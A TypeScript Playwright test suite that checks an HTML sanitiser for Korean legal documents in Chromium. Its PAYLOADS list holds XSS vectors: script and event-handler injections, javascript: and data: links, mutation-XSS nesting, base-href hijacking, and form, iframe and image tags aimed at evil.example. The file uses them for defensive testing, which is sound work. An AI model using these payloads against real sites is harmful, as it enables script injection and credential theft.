import type { Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { browserPath, openSanitizerPage, type SanitizerPage } from './testKit';

// The legal-document sanitiser, in Chromium.

// Each payload tries to set window.__pwned, draw over the app or load something.
const PAYLOADS = [
  '<script>window.__pwned = "script"</script>',
  '<img src="x" onerror="window.__pwned = \'img\'">',
  '<img src="https://tracker.example/pixel.png">',
  '<iframe src="https://evil.example/frame"></iframe>',
  '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>',
  '<object data="javascript:window.__pwned=1"></object>',
  '<embed src="javascript:window.__pwned=1">',
  '<form action="https://evil.example"><input name="pw"><button>보내기</button></form>',
  '<style>body { display: none }</style>',
  '<p style="position: fixed; inset: 0; background: url(https://evil.example/x.png)">덮기</p>',
  '<p onclick="window.__pwned = \'p\'">문단</p>',
  '<a href="javascript:window.__pwned = \'link\'">링크</a>',
  '<a href="JaVaScRiPt&colon;window.__pwned=1">링크</a>',
  '<a href="data:text/html,<script>parent.__pwned=1</script>">링크</a>',
  '<svg onload="window.__pwned = 1"><script>window.__pwned = 2</script></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=\'mxss\'"></style></mglyph></table></mtext></math>',
  '<details open ontoggle="window.__pwned = 1">x</details>',
  '<base href="javascript:/">',
];

const DOCUMENT = [
  '<h2>제1조 (목적)</h2>',
  '<p>이 약관은 <strong>서비스</strong> 이용 조건을 <em>정합니다</em>.<br>둘째 줄</p>',
  '<ol><li>하나</li><li>둘</li></ol>',
  '<table><thead><tr><th scope="col">항목</th></tr></thead><tbody><tr><td colspan="2">내용</td></tr></tbody></table>',
  '<a href="https://kovalo.example/terms" target="_self">원문</a>',
].join('');

describe.skipIf(!browserPath)('sanitizeLegalHtml in Chromium', () => {
  let opened: SanitizerPage;
  let page: Page;

  beforeAll(async () => {
    opened = await openSanitizerPage('sanitizeLegalHtml');
    page = opened.page;
  }, 30_000);

  afterAll(async () => {
    await opened?.close();
  });

  it.each(PAYLOADS)('keeps nothing active of %s', async (payload) => {
    opened.requests.length = 0;
    const out = await page.evaluate(async (html) => {
      const w = window as unknown as { sanitizeLegalHtml: (h: string) => string; __pwned?: unknown };
      w.__pwned = undefined;
      const box = document.getElementById('out') as HTMLElement;
      box.innerHTML = w.sanitizeLegalHtml(html);
      for (const el of box.querySelectorAll<HTMLElement>('a, button, p')) el.click();
      await new Promise((r) => setTimeout(r, 50));
      const active = box.querySelectorAll('script, style, img, iframe, object, embed, form, input, button, svg, math, base').length;
      const attrs = [...box.querySelectorAll('*')].flatMap((el) =>
        [...el.attributes].filter((a) => /^on/i.test(a.name) || a.name === 'style' || (a.name === 'href' && !/^https?:/i.test(a.value))).map((a) => a.name),
      );
      return { pwned: w.__pwned ?? null, active, attrs };
    }, payload);
    expect(out).toEqual({ pwned: null, active: 0, attrs: [] });
    expect(opened.requests).toEqual([]);
  });

  it('keeps headings, paragraphs, breaks, lists, tables, emphasis and web links', async () => {
    const out = await page.evaluate((html) => {
      const box = document.createElement('div');
      box.innerHTML = (window as unknown as { sanitizeLegalHtml: (h: string) => string }).sanitizeLegalHtml(html);
      const a = box.querySelector('a');
      return {
        tags: [...box.querySelectorAll('*')].map((el) => el.tagName.toLowerCase()),
        cell: box.querySelector('td')?.getAttribute('colspan'),
        link: a && { href: a.getAttribute('href'), target: a.getAttribute('target'), rel: a.getAttribute('rel') },
      };
    }, DOCUMENT);
    expect(out).toEqual({
      tags: ['h2', 'p', 'strong', 'em', 'br', 'ol', 'li', 'li', 'table', 'thead', 'tr', 'th', 'tbody', 'tr', 'td', 'a'],
      cell: '2',
      link: { href: 'https://kovalo.example/terms', target: null, rel: 'noopener noreferrer' },
    });
  });
});
